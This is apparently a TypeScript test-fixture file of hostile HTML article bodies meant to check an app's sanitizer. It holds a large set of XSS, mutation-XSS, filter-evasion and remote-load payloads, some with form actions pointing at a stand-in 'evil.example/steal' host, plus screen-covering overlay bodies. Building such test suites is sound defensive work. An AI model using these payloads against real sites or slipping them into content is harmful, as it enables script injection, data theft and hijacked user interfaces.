/**
 * Hostile article bodies: script, navigation and remote-load vectors. A vector that works calls
 * `xss()` or `alert()`, navigates, or fetches from `evil.example` (any host other than the
 * server's counts). Grouped by kind; every group is run through the client's rich-text view
 * and the public pages.
 */

const EVIL = 'http://evil.example';
/**
 * Holds no quote, space or angle bracket, so the same text fits an unquoted attribute, a quoted
 * one, a script element or a javascript: address without breaking the markup around it. The name
 * must match the function the tests expose on the page, and some entries spell the call out by
 * hand, so a rename has to reach those as well.
 */
const RUN = 'xss()';

/**
 * Some entries fire by themselves, such as a failed image load or autofocus; others wait for the
 * tap or hover the tests make. The one with eval(src) runs `x:alert(alt)`: `x:` is read as a label
 * and alt is 0, so it shows up as a dialog. `<scr<script>ipt>` is meant for a cleaner that cuts
 * tags once: taking out the inner `<script>` joins the rest into a new `<script>`.
 */
const handlers = [
  `<img src=x onerror=${RUN}>`,
  `<img src="x" onerror="${RUN}">`,
  `<IMG SRC=x OnErRoR=${RUN}>`,
  `<img src=x onerror\n=${RUN}>`,
  `<img/src=x/onerror=${RUN}>`,
  `<img src=x:alert(alt) onerror=eval(src) alt=0>`,
  `<body onload=${RUN}>`,
  `<div onmouseover="${RUN}" style="width:100%;height:2000px">hover</div>`,
  `<p onclick=${RUN}>tap</p>`,
  `<details open ontoggle=${RUN}>`,
  `<input autofocus onfocus=${RUN}>`,
  `<select autofocus onfocus=${RUN}></select>`,
  `<textarea autofocus onfocus=${RUN}></textarea>`,
  `<video><source onerror="${RUN}"></video>`,
  `<audio src=x onerror=${RUN}>`,
  `<marquee onstart=${RUN}>m</marquee>`,
  `<div tabindex=1 autofocus onfocusin=${RUN}>f</div>`,
  `<img src=x onerror="&#120;&#115;&#115;()">`,
  `<img src=x onerror="\\u0078ss()">`,
  `<img src=x onerror="window['x'+'ss']()">`,
  `<a onpointerenter=${RUN} href=#>p</a>`,
  `<image src=x onerror=${RUN}>`,
  `<img src=x onerror=${RUN}//`,
  `<img src=x onerror=${RUN} <b>`,
  `"><img src=x onerror=${RUN}>`,
  `'><img src=x onerror=${RUN}>`,
  `</p><img src=x onerror=${RUN}>`,
  `<script>${RUN}</script>`,
  `<SCRIPT>${RUN}</SCRIPT>`,
  `<script src="${EVIL}/x.js"></script>`,
  `<script src=/upload/x.js></script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<<script>script>${RUN}<</script>/script>`,
  `<script\x20type="text/javascript">${RUN}</script>`,
];

/**
 * Inside svg and math the HTML parser follows other rules. A style element there holds markup, not
 * raw text, so the img within it becomes a real element. Links may also sit in xlink:href, which a
 * check on the plain href name would miss, and set or animate act on attributes after the markup
 * has been inserted.
 */
const svgMath = [
  `<svg onload=${RUN}>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
  `<svg><a xlink:href="javascript:${RUN}"><text x=20 y=20>x</text></a></svg>`,
  `<svg><use href="${EVIL}/s.svg#x"></use></svg>`,
  `<svg><image href="${EVIL}/p.png"></image></svg>`,
  `<svg><foreignObject><img src=x onerror=${RUN}></foreignObject></svg>`,
  `<svg><style><img src=x onerror=${RUN}></style></svg>`,
  `<svg><set attributeName=onload to=${RUN}></set></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  `<math><mi xlink:href="javascript:${RUN}">x</mi></math>`,
  `<math href="javascript:${RUN}">m</math>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">m</maction></math>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<svg><title><img src=x onerror=${RUN}></title></svg>`,
];

const addresses = [
  `<a href="javascript:${RUN}">tap</a>`,
  `<a href="JaVaScRiPt:${RUN}">tap</a>`,
  `<a href=" javascript:${RUN}">tap</a>`,
  `<a href="jav&#x09;ascript:${RUN}">tap</a>`,
  `<a href="jav&#10;ascript:${RUN}">tap</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">tap</a>`,
  `<a href="&#x6A;avascript&colon;${RUN}">tap</a>`,
  `<a href="javascript&#58;${RUN}">tap</a>`,
  `<a href="\x01javascript:${RUN}">tap</a>`,
  `<a href="vbscript:msgbox(1)">tap</a>`,
  `<a href="data:text/html,<script>parent.${RUN}</script>">tap</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQueHNzKCk8L3NjcmlwdD4=">tap</a>`,
  `<a href="${EVIL}/">tap</a>`,
  `<a href="//evil.example/">tap</a>`,
  `<a href="/" target="_top">tap</a>`,
  `<area href="javascript:${RUN}">`,
  `<img src="javascript:${RUN}">`,
  `<img src="data:image/svg+xml,<svg onload='${RUN}' xmlns='http://www.w3.org/2000/svg'/>">`,
  `<img src="data:text/html,<script>${RUN}</script>">`,
  `<img srcset="${EVIL}/a.png 1x">`,
  `<picture><source srcset="${EVIL}/a.png"><img src="/x.png"></picture>`,
  `<a ping="${EVIL}/ping" href="/x">tap</a>`,
  `<img src="${EVIL}/pixel.gif">`,
  `<img src="//evil.example/pixel.gif">`,
  `<img src="http://127.0.0.1.evil.example/pixel.gif">`,
  `<input type=image src="${EVIL}/i.png">`,
];

/**
 * Code in a frame runs in that frame's own window, hence `parent.` before the call. A srcdoc value
 * is read twice, first as an attribute and then as a document, so `&lt;img ...&gt;` turns into a
 * live tag on the second reading.
 */
const frames = [
  `<iframe src="javascript:parent.${RUN}"></iframe>`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=parent.${RUN}&gt;"></iframe>`,
  `<iframe src="${EVIL}/frame"></iframe>`,
  `<iframe src="data:text/html,<script>parent.${RUN}</script>"></iframe>`,
  `<frameset><frame src="javascript:parent.${RUN}"></frameset>`,
  `<object data="javascript:${RUN}"></object>`,
  `<object data="${EVIL}/x.swf" type="application/x-shockwave-flash"></object>`,
  `<object data="data:text/html,<script>parent.${RUN}</script>"></object>`,
  `<embed src="${EVIL}/x.swf">`,
  `<embed src="javascript:${RUN}">`,
  `<applet code="X" codebase="${EVIL}/"></applet>`,
  `<portal src="${EVIL}/"></portal>`,
  `<iframe src="/upload/x.html"></iframe>`,
];

/**
 * These read differently depending on the parser's state. With scripting off, `</noscript>` inside
 * the title is plain attribute text; with scripting on, it closes the element and the img after it
 * comes alive. A body cleaned in one mode and drawn in the other would therefore change its
 * meaning. Likewise `<!-->` ends a comment at once, while `<!--` keeps the img inside it.
 */
const mutation = [
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<noscript><style></noscript><img src=x onerror=${RUN}></style></noscript>`,
  `<template><img src=x onerror=${RUN}></template>`,
  `<template><script>${RUN}</script></template>`,
  `<style><img src=x onerror=${RUN}></style>`,
  `<style>@import "${EVIL}/x.css";</style>`,
  `<style>*{background:url(${EVIL}/s.gif)}</style>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<xmp><img src=x onerror=${RUN}></xmp>`,
  `<textarea><img src=x onerror=${RUN}></textarea>`,
  `<title><img src=x onerror=${RUN}></title>`,
  `<iframe><img src=x onerror=${RUN}></iframe>`,
  `<noembed><img src=x onerror=${RUN}></noembed>`,
  `<noframes><img src=x onerror=${RUN}></noframes>`,
  `<!--<img src=x onerror=${RUN}>-->`,
  `<!--><img src=x onerror=${RUN}>-->`,
  `<![CDATA[><img src=x onerror=${RUN}>]]>`,
  `<listing>&lt;img src=x onerror=${RUN}&gt;</listing>`,
  `<table><td><template><img src=x onerror=${RUN}></template></td></table>`,
  `<a href="&#0000106avascript:${RUN}">tap</a>`,
  `<div id="x"></div><img src=x name=innerHTML onerror=${RUN}>`,
  `<form id=test></form><button form=test formaction="javascript:${RUN}">go</button>`,
];

/**
 * Mostly remote loads through CSS or media attributes, noticed as requests to another host. The
 * doubled backslash leaves one for the CSS parser: `\75rl` reads as `url` there. The image-set
 * entry has no `url(` at all, and the `--x` entry keeps the address in a custom property until
 * background uses it, so searching single properties for `url(` is not enough.
 */
const styles = [
  `<p style="background:url(${EVIL}/bg.gif)">a</p>`,
  `<p style="background-image: url('${EVIL}/bg.gif')">a</p>`,
  `<p style="background:url(//evil.example/bg.gif)">a</p>`,
  `<p style="--x: url(${EVIL}/var.gif); background: var(--x)">a</p>`,
  `<p style="background:\\75rl(${EVIL}/esc.gif)">a</p>`,
  `<p style="background:u\\rl(${EVIL}/esc2.gif)">a</p>`,
  `<p style="list-style-image:url(${EVIL}/li.gif)">a</p>`,
  `<p style="cursor:url(${EVIL}/c.cur), auto">a</p>`,
  `<p style="border-image:url(${EVIL}/b.png) 30 round;border:10px solid">a</p>`,
  `<p style="background-image:image-set('${EVIL}/set.png' 1x)">a</p>`,
  `<p style="mask-image:url(${EVIL}/m.png)">a</p>`,
  `<p style="content:url(${EVIL}/c.png)">a</p>`,
  `<p style="background:url(javascript:${RUN})">a</p>`,
  `<p style="behavior:url(${EVIL}/x.htc)">a</p>`,
  `<p style="width:expression(${RUN})">a</p>`,
  `<p style="background:/**/url(${EVIL}/comment.gif)">a</p>`,
  `<table background="${EVIL}/table.gif"><tr><td background="${EVIL}/td.gif">a</td></tr></table>`,
  `<video poster="${EVIL}/poster.jpg"></video>`,
  `<video src="${EVIL}/v.mp4" autoplay></video>`,
  `<audio src="${EVIL}/a.mp3" autoplay></audio>`,
  `<video><source src="${EVIL}/v.mp4"></video>`,
  `<video><track src="${EVIL}/t.vtt"></video>`,
  `<body background="${EVIL}/body.gif">`,
];

/**
 * These act on the document rather than on their own place in it. A base element changes how
 * relative addresses resolve, so with the first one `img/a.png` would be fetched from
 * evil.example; a refresh with delay 0 leaves the page without a tap.
 */
const documents = [
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<meta http-equiv="Content-Security-Policy" content="script-src *">`,
  `<base href="${EVIL}/">`,
  `<base href="javascript:/">`,
  `<base target="_top">`,
  `<link rel=stylesheet href="${EVIL}/x.css">`,
  `<link rel=prefetch href="${EVIL}/prefetch">`,
  `<link rel=import href="${EVIL}/x.html">`,
  `<link rel=icon href="${EVIL}/i.ico">`,
  `<form action="${EVIL}/steal"><input name=q value=1><button>go</button></form>`,
  `<form action="javascript:${RUN}"><input type=submit></form>`,
  `<form><button formaction="${EVIL}/steal">go</button></form>`,
  `<isindex action="javascript:${RUN}">`,
  `<object data="/upload/x.svg"></object>`,
  `<a href="/upload/x.svg" target="_blank">tap</a>`,
];

const obfuscated = [
  `<img src=x onerror=\uFF58ss()>`,
  `<ſcript>${RUN}</ſcript>`,
  `<scrİpt>${RUN}</scrİpt>`,
  `\u003Cimg src=x onerror=${RUN}\u003E`,
  `&lt;img src=x onerror=${RUN}&gt;`,
  `<img src=x onerror=&#x78;&#x73;&#x73;&#x28;&#x29;>`,
  `<a href="java\u0000script:${RUN}">tap</a>`,
  `<a href="javascript\u2028:${RUN}">tap</a>`,
  `<img src=x onerror="eval(atob('eHNzKCk='))">`,
  `<img src=x onerror="[].constructor.constructor('xss()')()">`,
  `<svg><script>&#120;ss()</script></svg>`,
  `<a href="%6A%61%76%61%73%63%72%69%70%74:${RUN}">tap</a>`,
  `<IMG """><SCRIPT>${RUN}</SCRIPT>">`,
  `<img src=\`x\` onerror=${RUN}>`,
  `<div style="x:\\65xpression(${RUN})">a</div>`,
];

/**
 * A list is run only if it is named here, and its key becomes the group shown in a failure. Key
 * order fixes each vector's index, which the tests use in addresses and titles: the 34 handlers
 * take 0 to 33, so svgMath starts at 34.
 */
export const VECTOR_GROUPS = {
  handlers,
  svgMath,
  addresses,
  frames,
  mutation,
  styles,
  documents,
  obfuscated,
} as const;

/** Every vector, each with its group name. */
export const VECTORS: readonly { group: string; html: string }[] = Object.entries(
  VECTOR_GROUPS,
).flatMap(([group, list]) => list.map((html) => ({ group, html })));

/**
 * Bodies that try to lay themselves over the app (its title bar, navigation bar, tabs): a
 * vector that works takes the taps meant for the app.
 */
export const OVERLAYS: readonly string[] = [
  `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">盖住整个屏幕</div>`,
  `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9">盖住</div>`,
  `<div style="position:absolute;top:0;left:0;width:100vw;height:3000px;z-index:9;background:red">盖住</div>`,
  `<p style="position:sticky;bottom:0;height:100vh;background:red">粘住</p>`,
  `<p style="position:relative;top:-2000px;height:6000px;background:red">移走</p>`,
  `<p style="margin-top:-3000px;height:8000px;background:red">拉上去</p>`,
  `<p style="transform:translateY(-1000px);height:5000px;background:red">平移</p>`,
  `<p style="scale:40;background:red">放大</p>`,
  `<div class="toast">借用应用的样式</div>`,
  `<div id="nav_bar" class="nav-bar">借用应用的样式</div>`,
];
